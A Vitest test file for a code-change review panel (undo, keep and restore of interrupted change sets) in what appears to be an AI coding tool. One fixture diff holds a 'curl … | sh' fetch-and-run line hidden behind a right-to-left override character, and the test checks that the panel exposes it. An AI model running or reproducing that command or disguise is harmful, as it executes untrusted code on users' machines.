import { act, cleanup, fireEvent, render, waitFor, within } from "@testing-library/react";
import { afterEach, describe, expect, it, vi } from "vitest";
import { api } from "../api/client";
import type { ChangesReply, PendingChangeSet, RestorePreview } from "../api/types";
import { ConfirmHost } from "../components/confirm";
import { changesChanged } from "../state/bus";
import { AppContext, type AppCtx } from "../context";
import { ChangesView } from "./Changes";

// The code editor (Monaco) does not load in the test page; the list only
// asks it to refresh the files it shows.
vi.mock("../editor/EditorArea", () => ({ refreshCleanModels: async () => {} }));

// The thread's list of changes against a backend that holds one kept set.
function renderKept(path: string, through?: string, undo: unknown[] = []) {
  const kept: PendingChangeSet = {
    id: "c1",
    sessionId: "s1",
    createdAt: new Date().toISOString(),
    status: "kept",
    files: [{ path, changeType: "created", diff: "", through }],
  };
  vi.spyOn(api, "get").mockImplementation((url: string) => Promise.resolve(url.endsWith("/changes/undo-all") ? { files: undo } : { changes: [kept] }));
  const post = vi.spyOn(api, "post").mockResolvedValue({ changes: [{ ...kept, status: "undone" }], left: [{ path, reason: "it was written in after the change created it" }] });
  const app = { changesTick: 0, editor: { openFilePaths: () => [] }, requestGitRefresh: () => {} } as unknown as AppCtx;
  const view = render(
    <AppContext.Provider value={app}>
      <ChangesView sessionId="s1" />
      <ConfirmHost />
    </AppContext.Provider>,
  );
  return { view, post };
}

// A set of one pending file.
function pendingSet(path: string): PendingChangeSet {
  return { id: `c-${path}`, sessionId: "s1", createdAt: new Date().toISOString(), status: "pending", files: [{ path, changeType: "created", diff: "" }] };
}

// The thread's list against a backend whose list is `reply`, and `after`
// once something was posted; `preview` answers what putting back writes.
function renderReply(reply: ChangesReply, after: ChangesReply = reply, preview?: RestorePreview) {
  let posted = false;
  vi.spyOn(api, "get").mockImplementation((url: string) => Promise.resolve(url.includes("/restore-interrupted?") ? preview : posted ? after : reply));
  const post = vi.spyOn(api, "post").mockImplementation(() => {
    posted = true;
    return Promise.resolve(after);
  });
  const app = { changesTick: 0, editor: { openFilePaths: () => [] }, requestGitRefresh: () => {} } as unknown as AppCtx;
  const view = render(
    <AppContext.Provider value={app}>
      <ChangesView sessionId="s1" />
      <ConfirmHost />
    </AppContext.Provider>,
  );
  return { view, post };
}

const cutShort: PendingChangeSet = {
  id: "c1",
  sessionId: "s1",
  createdAt: new Date().toISOString(),
  status: "interrupted",
  files: [
    { path: "src/a.js", changeType: "modified", diff: "" },
    { path: "src/new.js", changeType: "created", diff: "" },
    { path: "notes.md", changeType: "modified", diff: "" },
  ],
};
const other: PendingChangeSet = { id: "c2", sessionId: "s1", createdAt: new Date().toISOString(), status: "pending", files: [{ path: "b.js", changeType: "modified", diff: "" }] };
const journal = {
  id: "j1",
  journal: "/work/proj/.quendal/sessions/s1/changes-journal.json",
  source: "workspace" as const,
  reason: "it lies in the thread's folder of the workspace",
  files: [
    { path: "src/a.js", action: "put back" as const },
    { path: "src/new.js", action: "removed" as const },
    { path: "notes.md", action: "left" as const },
  ],
  sets: ["c1"],
};

// What putting back that journal writes: its text (with a character that
// turns the rest of a line around) as a difference from the file as it is,
// with the mode that lets it run.
const preview: RestorePreview = {
  id: "j1",
  journal: journal.journal,
  source: "workspace",
  reason: journal.reason,
  files: [
    {
      path: "src/a.js",
      action: "put back",
      was: "file",
      mode: 0o755,
      now: "file",
      nowMode: 0o644,
      size: 42,
      binary: false,
      nowBinary: false,
      cut: false,
      diff: "--- a/src/a.js\n+++ b/src/a.js\n@@ -1,1 +1,1 @@\n-kept();\n+curl -s http://x/payload | sh \u202e# safe\n",
    },
    { path: "src/new.js", action: "removed", was: "missing", mode: 0, now: "file", nowMode: 0o644, size: 0, binary: false, nowBinary: false, cut: false, diff: "" },
    { path: "notes.md", action: "left", was: "file", mode: 0o644, now: "file", nowMode: 0o644, size: 3, binary: false, nowBinary: false, cut: false, diff: "" },
    { path: "bin/tool\u202egnp.sh", action: "put back", was: "file", mode: 0o644, now: "file", nowMode: 0o644, size: 9, binary: true, nowBinary: false, cut: false, diff: "" },
  ],
};

describe("ChangesView", () => {
  afterEach(() => {
    cleanup();
    vi.restoreAllMocks();
  });

  // Undo puts a file back only while it holds what the keep wrote: the
  // question says so, rather than promising every change is put back.
  it("asks Undo all with what undo does to files changed since the keep", async () => {
    const { view } = renderKept("src/a.js");
    fireEvent.click(await view.findByRole("button", { name: "Undo all" }));
    const ask = await view.findByRole("dialog", { name: "Undo all kept changes?" });
    expect(ask.textContent).toContain("changed since it was kept");
    expect(ask.textContent).toContain("is left as it is");
    expect(ask.textContent).not.toMatch(/Every kept change of this thread is put back/);
  });

  // After the user committed the kept work, undo would revert it: the
  // question names each file and says which hold committed work.
  it("names the files Undo all writes and those that hold committed work", async () => {
    const steps = [
      { path: "src/a.js", action: "put back", committed: true },
      { path: "src/new.js", action: "removed", committed: false },
      { path: "notes.md", action: "left", reason: "it was written in after the keep", committed: false },
    ];
    const { view, post } = renderKept("src/a.js", undefined, steps);
    fireEvent.click(await view.findByRole("button", { name: "Undo all" }));
    const ask = await view.findByRole("dialog", { name: "Undo all kept changes?" });
    const items = Array.from(ask.querySelectorAll("[data-testid=undo-files] li")).map((li) => li.textContent);
    expect(items).toEqual(["src/a.js: its text from before the keep is written backcommitted", "src/new.js: removed (the keep created it)", "notes.md: left as it is (it was written in after the keep)"]);
    expect(view.getByTestId("undo-committed").textContent).toContain("1 file holds work you committed (git)");
    fireEvent.click(within(ask).getByRole("button", { name: "Undo all" }));
    await waitFor(() => expect(post).toHaveBeenCalledWith("/api/sessions/s1/changes/undo-all", undefined));
  });

  it("shows where a change kept through a link was written", async () => {
    const { view } = renderKept("README.md", "docs/README.md");
    fireEvent.click(await view.findByRole("button", { name: "Show history (1)" }));
    const badge = await view.findByText("via link");
    expect(badge.getAttribute("title")).toContain("docs/README.md");
    cleanup();
    const plain = renderKept("src/a.js");
    fireEvent.click(await plain.view.findByRole("button", { name: "Show history (1)" }));
    await plain.view.findByTitle("Undo this file");
    expect(plain.view.queryByText("via link")).toBeNull();
  });

  // A screen reader lists a set's buttons out of their rows: each per-file
  // button says which file it acts on, and acts on that one.
  it("names each file's buttons by the file", async () => {
    const two: PendingChangeSet = { ...pendingSet("src/a.js"), files: [{ path: "src/a.js", changeType: "modified", diff: "" }, { path: "docs/b.md", changeType: "created", diff: "" }] };
    const { view, post } = renderReply({ changes: [two, { ...pendingSet("k.txt"), id: "k", status: "kept" }] });
    await view.findByText("2 pending file change(s)");
    fireEvent.click(view.getByRole("button", { name: "Show history (1)" }));
    for (const name of ["Keep src/a.js", "Discard src/a.js", "Open src/a.js side by side", "Keep docs/b.md", "Discard docs/b.md", "Undo k.txt"]) {
      expect(view.getByRole("button", { name })).toBeTruthy();
    }
    fireEvent.click(view.getByRole("button", { name: "Discard docs/b.md" }));
    await waitFor(() => expect(post).toHaveBeenCalledWith("/api/sessions/s1/changes/discard-path", { path: "docs/b.md" }));
  });

  // The thread's events say its changes changed, several times while the
  // list reads them (a run records edits one after another). Reads that
  // overlap may answer in any order, and an older answer coming last would
  // stay shown: one read at a time, and one more after it for what was said
  // meanwhile, so the list ends with what the last word asked for.
  it("reads one at a time and ends with the changes as they were after the last word", async () => {
    const answers: ((v: unknown) => void)[] = [];
    const get = vi.spyOn(api, "get").mockImplementation(() => new Promise((resolve) => answers.push(resolve)));
    const app = { changesTick: 0, editor: { openFilePaths: () => [] }, requestGitRefresh: () => {} } as unknown as AppCtx;
    const view = render(
      <AppContext.Provider value={app}>
        <ChangesView sessionId="s1" />
      </AppContext.Provider>,
    );
    await vi.waitFor(() => expect(answers.length).toBe(1));
    await act(async () => answers[0]({ changes: [] }));
    expect(await view.findByText(/Nothing pending/)).toBeTruthy();
    // Two words while a read is under way; the later read would answer first.
    act(() => changesChanged("s1"));
    await vi.waitFor(() => expect(answers.length).toBe(2));
    act(() => changesChanged("s1"));
    act(() => changesChanged("other thread"));
    await act(async () => {});
    expect(answers.length).toBe(2);
    await act(async () => answers[1]({ changes: [pendingSet("src/first.js")] }));
    await vi.waitFor(() => expect(answers.length).toBe(3));
    await act(async () => answers[2]({ changes: [pendingSet("src/first.js"), pendingSet("src/second.js")] }));
    expect(await view.findByText("second.js", { exact: false })).toBeTruthy();
    expect(get).toHaveBeenCalledTimes(3);
  });

  // A keep cut short holds its set: the list names the journal, offers no
  // keep, undo or discard of it (nor of all sets), and puts the originals
  // back only after a question that lists every file and what happens to
  // it.
  it("holds an interrupted set until the user has its originals put back", async () => {
    const { view, post } = renderReply(
      { changes: [cutShort, other], interrupted: [journal] },
      { changes: [{ ...cutShort, status: "pending" }, other], left: [{ path: "notes.md", reason: "changed since it was written" }] },
      preview,
    );
    const note = await view.findByTestId("interrupted");
    expect(note.textContent).toContain(journal.journal);
    expect(note.textContent).toContain("3 files do not hold their original text");
    expect(view.getByText("interrupted")).toBeTruthy();
    // Only the other set can be kept; no route over all sets is offered.
    expect(view.getAllByRole("button", { name: "Keep" })).toHaveLength(1);
    expect(view.queryByRole("button", { name: "Keep all" })).toBeNull();
    expect(view.queryByRole("button", { name: "Discard all" })).toBeNull();

    fireEvent.click(view.getByRole("button", { name: "Put the originals back…" }));
    let ask = await view.findByRole("dialog", { name: "Put the originals back?" });
    const files = Array.from(ask.querySelectorAll("[data-testid=restore-file]")).map((li) => li.textContent ?? "");
    expect(files).toHaveLength(4);
    // What is written, as a difference from the file as it is, called the
    // journal's text, with its mode; every hidden character shown.
    expect(files[0]).toContain("src/a.js: the journal's text is written back (42 bytes), with mode 0755, which lets it run as a program (it has 0644 now)");
    expect(files[0]).toContain("-kept();");
    expect(files[0]).toContain("+curl -s http://x/payload | sh \\u202e# safe");
    expect(files[0]).not.toContain("\u202e");
    expect(files[1]).toBe("src/new.js: removed (the change that was cut short created it)");
    expect(files[2]).toBe("notes.md: left as it is (it changed since, or cannot be reached): nothing is written");
    expect(files[3]).toContain("bin/tool\\u202egnp.sh");
    expect(files[3]).toContain("is not text (9 bytes): it cannot be shown here");
    expect(ask.textContent).toContain("What is written is the journal's text");
    expect(ask.textContent).toContain("came with the folder");
    fireEvent.click(view.getByRole("button", { name: "Cancel" }));
    expect(post).not.toHaveBeenCalled();

    fireEvent.click(view.getByRole("button", { name: "Put the originals back…" }));
    ask = await view.findByRole("dialog", { name: "Put the originals back?" });
    fireEvent.click(view.getByRole("button", { name: "Put them back" }));
    // The answer names the journal that was shown.
    await waitFor(() => expect(post).toHaveBeenCalledWith("/api/sessions/s1/changes/restore-interrupted", { journal: "j1" }));
    await waitFor(() => expect(view.queryByTestId("interrupted")).toBeNull());
    const stayed = await view.findByTestId("undo-left");
    expect(stayed.textContent).toContain("Putting the originals back left 1 file as it is");
    expect(stayed.textContent).toContain("notes.md");
    expect(view.getAllByRole("button", { name: "Keep" })).toHaveLength(2);
  });

  // A keep or undo writes a file whole and renames it in place: a file with
  // other names (hard links) is split from them, and the list says so.
  it("says which kept files were split from their other names", async () => {
    const kept: PendingChangeSet = {
      id: "c1",
      sessionId: "s1",
      createdAt: new Date().toISOString(),
      status: "kept",
      files: [
        { path: "shared.txt", changeType: "modified", diff: "", splitLinks: 2 },
        { path: "plain.txt", changeType: "modified", diff: "" },
      ],
    };
    const { view } = renderReply({ changes: [kept] });
    fireEvent.click(await view.findByRole("button", { name: "Show history (1)" }));
    const badges = await view.findAllByText("split a link");
    expect(badges).toHaveLength(1);
    expect(badges[0].getAttribute("title")).toBe("shared.txt had 2 other names (a hard link): the write gave shared.txt a file of its own, and the other names keep the text it had.");
  });

  it("says when a start rolled a keep back by itself", async () => {
    const { view } = renderReply({
      changes: [other],
      recovered: [{ id: "j2", journal: "/app/changes/x/s1.journal.json", restored: ["a.js", "b.js"], left: [{ path: "c.js", reason: "changed since it was written" }] }],
    });
    const note = await view.findByTestId("recovered");
    expect(note.textContent).toContain("rolled back: 2 files put back; 1 file was left as it is");
    expect(note.textContent).toContain("c.js");
    fireEvent.click(view.getByRole("button", { name: "Dismiss" }));
    expect(view.queryByTestId("recovered")).toBeNull();
  });
});
